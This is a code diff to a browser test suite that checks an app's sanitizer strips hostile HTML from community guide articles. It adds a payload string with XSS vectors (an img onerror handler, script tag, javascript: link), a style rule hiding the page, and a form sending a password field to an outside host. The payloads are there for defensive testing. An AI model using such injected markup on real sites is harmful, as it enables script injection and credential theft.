@@ -9,6 +9,14 @@ import { browserSuite, reload } from './harness.ts';
 const { it } = browserSuite();
 
 const HOSTILE = '<img src=x onerror="window.hacked=1">satu<br>dua';
+/** A guide body that tries to hide the app, take a screen's id and its taps, and run scripts. */
+const HOSTILE_BODY = [
+  '<style>body{display:none}</style><p id="arena" class="arena" style="position:fixed;inset:0">Isi <em>artikel</em></p>',
+  '<img src=x onerror="window.hacked=1"><script>window.hacked=2</script>',
+  '<form action="https://jahat.id"><input id="login-pass" name="p"><button>Kirim</button></form>',
+  '<ul><li>satu</li><li>dua</li></ul><a href="https://contoh.id/baca" target="_top">baca</a><a href="javascript:window.hacked=3">klik</a>',
+  '<img src="/img/gambar.png" alt=""><img src="https://contoh.id/a.png"><img src="data:image/png;base64,AAAA">',
+].join('');
 
 /** Answers the community paths as the community server would. */
 async function community(page: Page) {
@@ -72,15 +80,25 @@ describe.concurrent('the dormant screens', () => {
   it('a guide body is cleaned of scripts; a quiz-bank update is saved and still there after a reload', async ({ app }) => {
     const page = await app.family();
     await community(page);
-    await page.evaluate(() => {
+    await page.evaluate((BODY) => {
       const g = globalThis as any;
-      g.$_BLOG = { info: [{ t: 'Judul', i: '', d: '<p>Isi <em>artikel</em></p><img src=x onerror="window.hacked=1"><script>window.hacked=2</script>' }] };
+      g.$_BLOG = { info: [{ t: 'Judul', i: '', d: BODY }] };
       g.$_ITEM.open(0, () => undefined);
-    });
+    }, HOSTILE_BODY);
     await page.waitForSelector('#item .item-body em');
     expect(await page.locator('#item .item-body script').count()).toBe(0);
-    expect(await page.locator('#item .item-body img').getAttribute('onerror')).toBeNull();
+    expect(await page.locator('#item .item-body img').first().getAttribute('onerror')).toBeNull();
     expect(await page.evaluate(() => (globalThis as any).hacked)).toBeUndefined();
+    // no style, form, field or id of its own: the app beneath stays shown and its ids stay unique
+    const body = page.locator('#item .item-body');
+    expect(await body.locator('style, form, input, [style], [id], [class]').count()).toBe(0);
+    expect(await page.locator('[id="arena"]').count()).toBe(1);
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
+    expect(await body.innerText()).toContain('Kirim');
+    // formatting, lists, web links and pictures stay; other addresses go
+    expect(await body.locator('ul li').allInnerTexts()).toEqual(['satu', 'dua']);
+    expect(await body.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual(['https://contoh.id/baca', null]);
+    expect(await body.locator('img').evaluateAll((is) => is.map((i) => i.getAttribute('src')))).toEqual(['x', '/img/gambar.png', 'https://contoh.id/a.png', null]);
     await page.tap('#item-back');
     await page.waitForSelector('#item', { state: 'detached' });
 
